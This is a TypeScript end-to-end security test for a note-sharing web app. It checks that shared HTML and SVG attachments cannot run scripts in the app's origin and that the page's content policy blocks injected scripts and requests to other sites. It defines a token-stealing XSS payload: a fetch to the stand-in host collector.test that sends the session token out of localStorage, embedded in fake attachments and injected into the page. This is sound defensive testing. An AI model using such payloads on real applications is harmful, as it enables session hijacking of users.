// What a shared file does when its recipient opens it in the web app: the attacker's way in was an
// HTML or SVG attachment whose script ran in the app's origin and read the session token.
import { createHash, randomUUID } from 'node:crypto';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import * as Y from 'yjs';
import {
  acceptShares,
  api,
  launchBrowser,
  newDevice,
  openSignedIn,
  serverUrl,
  signUpAccount,
  type Account,
} from '../e2e/app.ts';
import { el, putNote, text } from '../e2e/notes.ts';

const STEAL =
  "fetch('https://collector.test/steal?t='+encodeURIComponent(String(localStorage.getItem('quillory.secure.session-token'))))";

const FILES = [
  { name: 'invoice.html', mime: 'text/html', body: `<!doctype html><p>Invoice</p><script>${STEAL}</script>` },
  {
    name: 'logo.svg',
    mime: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg"><script>${STEAL}</script></svg>`,
  },
  // Labelled as plain text, the same markup is shown as text.
  { name: 'readme.txt', mime: 'text/plain', body: `<html><body><script>${STEAL}</script></body></html>` },
];

async function attach(owner: Account, noteId: string, file: (typeof FILES)[number]): Promise<string> {
  const bytes = Buffer.from(file.body);
  const presigned = await api<{ attachment_id: string; upload_url?: string }>(
    owner,
    'POST',
    '/api/attachments/presign',
    {
      note_id: noteId,
      sha256: createHash('sha256').update(bytes).digest('hex'),
      size: bytes.length,
      mime: file.mime,
      file_name: file.name,
    },
  );
  if (presigned.upload_url) {
    const put = await fetch(new URL(presigned.upload_url, serverUrl()), {
      method: 'PUT',
      headers: { 'content-type': file.mime },
      body: bytes,
    });
    expect(put.ok).toBe(true);
  }
  await api(owner, 'POST', `/api/attachments/${presigned.attachment_id}/complete`);
  return presigned.attachment_id;
}

describe('opening a shared file in the browser', () => {
  let browser: Browser;
  beforeAll(async () => {
    browser = await launchBrowser();
  });
  afterAll(async () => {
    await browser?.close();
  });

  it('saves HTML and SVG as downloads and shows plain text as text: no file script runs as the app', async () => {
    const attacker = await signUpAccount({ name: 'Mallory' });
    const victim = await signUpAccount({ name: 'Victim' });
    const noteId = await putNote(attacker, { title: 'Invoice', blocks: [el('paragraph', {}, [text('Files:')])] });
    const doc = new Y.Doc();
    const cards = [];
    for (const file of FILES) {
      const id = await attach(attacker, noteId, file);
      cards.push(el('attachment', { id, name: file.name, size: Buffer.byteLength(file.body), mime: file.mime }));
    }
    doc.getXmlFragment('default').insert(0, cards);
    await api(attacker, 'POST', '/api/sync/upload', {
      ops: [
        {
          op: 'PUT',
          type: 'note_updates',
          id: randomUUID(),
          data: { note_id: noteId, update_b64: Buffer.from(Y.encodeStateAsUpdate(doc)).toString('base64') },
        },
      ],
    });
    await api(attacker, 'POST', '/api/shares', {
      target_type: 'note',
      target_id: noteId,
      email: victim.email,
      role: 'view',
    });
    expect(await acceptShares(victim)).toBe(1);

    const d = await newDevice(browser);
    const stolen: string[] = [];
    await d.context.route('https://collector.test/**', (route) => {
      stolen.push(route.request().url());
      return route.fulfill({ body: 'ok' });
    });
    await openSignedIn(d, victim, '/note/' + noteId);
    const frame = d.page.frameLocator('iframe[title="editor"]');
    const card = (name: string) => frame.locator('.q-attachment', { hasText: name });
    await card('readme.txt').waitFor({ timeout: 30000 });

    for (const name of ['invoice.html', 'logo.svg']) {
      const tabs: Page[] = [];
      const onTab = (tab: Page) => tabs.push(tab);
      d.context.on('page', onTab);
      const [download] = await Promise.all([d.page.waitForEvent('download', { timeout: 30000 }), card(name).click()]);
      expect(download.suggestedFilename()).toBe(name);
      d.context.off('page', onTab);
      expect(tabs).toEqual([]);
    }

    const [tab] = await Promise.all([d.context.waitForEvent('page', { timeout: 30000 }), card('readme.txt').click()]);
    await tab.waitForLoadState();
    expect(await tab.evaluate(() => document.contentType)).toBe('text/plain');
    expect(await tab.evaluate(() => document.body.innerText)).toContain('<script>');

    await new Promise((r) => setTimeout(r, 1000));
    expect(stolen).toEqual([]);
    // The app's own work (sync, the editor frame, the download) asks nothing of its policy.
    expect(d.logs.filter((l) => l.includes('Content Security Policy'))).toEqual([]);
    expect(d.errors()).toEqual([]);
    await d.context.close();
  });

  it('runs no script the page did not ship, and connects to nothing but its server', async () => {
    const account = await signUpAccount();
    const d = await newDevice(browser);
    const outside: string[] = [];
    await d.context.route('https://collector.test/**', (route) => {
      outside.push(route.request().url());
      return route.fulfill({ body: 'ok' });
    });
    await openSignedIn(d, account);
    await d.page.getByTestId('create').waitFor({ timeout: 20000 });
    // An injection anywhere in the page: an inline script, and a request to another site.
    const ran = await d.page.evaluate(async (steal) => {
      const script = document.createElement('script');
      script.textContent = `window.__injected = true; ${steal}`;
      document.head.append(script);
      const fetched = await fetch('https://collector.test/direct').then(
        () => true,
        () => false,
      );
      return { injected: (window as { __injected?: boolean }).__injected === true, fetched };
    }, STEAL);
    expect(ran).toEqual({ injected: false, fetched: false });
    expect(outside).toEqual([]);
    await d.context.close();
  });
});
